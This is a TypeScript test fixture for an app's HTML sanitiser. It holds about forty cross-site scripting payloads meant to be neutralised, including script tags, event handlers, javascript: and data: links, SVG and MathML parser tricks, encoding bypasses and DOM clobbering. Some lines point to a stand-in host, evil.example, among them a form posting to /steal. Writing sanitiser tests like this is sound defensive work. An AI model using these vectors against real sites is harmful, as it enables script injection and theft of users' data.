/**
 * Organiser texts that try to run code, open dialogs, navigate, hide the app or post the user's data
 * somewhere. Each one that ran would set `window.__hostile` (or call a dialog, or move the page), which
 * the tests watch for; in-app links ("#/app/…") are the one active thing that must keep working.
 */

/** The global that any of the inputs sets when its code runs. */
export const HOSTILE_FLAG = '__hostile';

const RUN = `window.${HOSTILE_FLAG}=1`;
const RUN_ENCODED = [...RUN].map((char) => `&#${char.charCodeAt(0)};`).join('');
const RUN_BASE64 = typeof btoa === 'function' ? btoa(`<script>parent.${HOSTILE_FLAG}=1</script>`) : '';

/** [name, html]: at least one of every kind the app must neutralise. */
export const HOSTILE_HTML: ReadonlyArray<readonly [string, string]> = [
  ['script element', `<script>${RUN}</script>`],
  ['script with a source', `<script src="data:text/javascript,${RUN}"></script>`],
  ['image error handler', `<img src="x:y" onerror="${RUN}">`],
  ['svg load handler', `<svg onload="${RUN}"><circle r="5"/></svg>`],
  ['svg script', `<svg><script>${RUN}</script></svg>`],
  [
    'svg animate sets a link',
    `<svg><a><animate attributeName="href" to="javascript:${RUN}"/><text y="20">tap</text></a></svg>`,
  ],
  ['svg foreignObject', `<svg><foreignObject><img src=x onerror="${RUN}"></foreignObject></svg>`],
  ['mathml link', `<math><mtext><a href="javascript:${RUN}">m</a></mtext></math>`],
  ['mathml mglyph style escape', `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}">`],
  ['javascript link', `<a href="javascript:${RUN}">klikk</a>`],
  ['javascript link, mixed case and blanks', `<a href=" JaVaScRiPt:${RUN}">klikk</a>`],
  ['javascript link, entity encoded', `<a href="&#106;avascript:${RUN}">klikk</a>`],
  ['javascript link, tab inside', `<a href="java\tscript:${RUN}">klikk</a>`],
  ['data link with html', `<a href="data:text/html;base64,${RUN_BASE64}">data</a>`],
  ['data image with svg', `<img src="data:image/svg+xml,<svg onload='${RUN}'/>">`],
  ['vbscript link', `<a href="vbscript:msgbox(1)">vb</a>`],
  ['event handler on a paragraph', `<p onmouseover="${RUN}" onclick="${RUN}">tekst</p>`],
  ['autofocus with focus handler', `<input autofocus onfocus="${RUN}">`],
  ['details toggle handler', `<details open ontoggle="${RUN}"><summary>s</summary></details>`],
  ['body load handler', `<body onload="${RUN}">`],
  ['iframe with a srcdoc', `<iframe srcdoc="<script>parent.${HOSTILE_FLAG}=1</script>"></iframe>`],
  ['iframe with a javascript source', `<iframe src="javascript:parent.${HOSTILE_FLAG}=1"></iframe>`],
  [
    'object and embed',
    `<object data="data:text/html,<script>parent.${HOSTILE_FLAG}=1</script>"></object><embed src="x.swf">`,
  ],
  [
    'form that posts elsewhere',
    `<form action="https://evil.example/steal" method="post"><input name="p"><button>Send</button></form>`,
  ],
  ['button with a form action', `<button formaction="javascript:${RUN}">Trykk</button>`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=https://evil.example/">`],
  ['base element', `<base href="https://evil.example/">`],
  ['link to a style sheet', `<link rel="stylesheet" href="https://evil.example/x.css">`],
  ['style element that hides the page', `<style>body, ion-app { display: none !important }</style>`],
  [
    'inline style that covers the page',
    `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;background:#fff;z-index:99999">Dekket</div>`,
  ],
  [
    'style with an expression and url',
    `<div style="background:url(javascript:${RUN});width:expression(${RUN})">x</div>`,
  ],
  ['entity-encoded handler', `<img src=x onerror="${RUN_ENCODED}">`],
  ['double-encoded script', `&lt;script&gt;${RUN}&lt;/script&gt; &amp;lt;b&amp;gt;`],
  ['broken nesting that re-forms a script', `<scr<script>ipt>${RUN}</scr</script>ipt>`],
  ['unclosed attribute swallowing markup', `<img src="x" alt="<img src=x onerror=${RUN}>`],
  ['comment breakout', `<!--><img src=x onerror="${RUN}">-->`],
  ['noscript parser difference', `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`],
  ['template content', `<template><img src=x onerror="${RUN}"></template>`],
  [
    'dom clobbering of the flag',
    `<img name="${HOSTILE_FLAG}" id="${HOSTILE_FLAG}"><form id="${HOSTILE_FLAG}"></form>`,
  ],
  ['target that opens a named frame', `<a href="https://evil.example/" target="_top">ut</a>`],
  [
    'image map to javascript',
    `<img src="x:y" usemap="#k"><map name="k"><area href="javascript:${RUN}" shape="rect" coords="0,0,99,99"></map>`,
  ],
];

/** The in-app link that organiser texts may carry and that must still lead to its screen. */
export const APP_LINK_HTML = '<a class="hostile-app-link" href="#/app/info">Om Vimtora</a>';
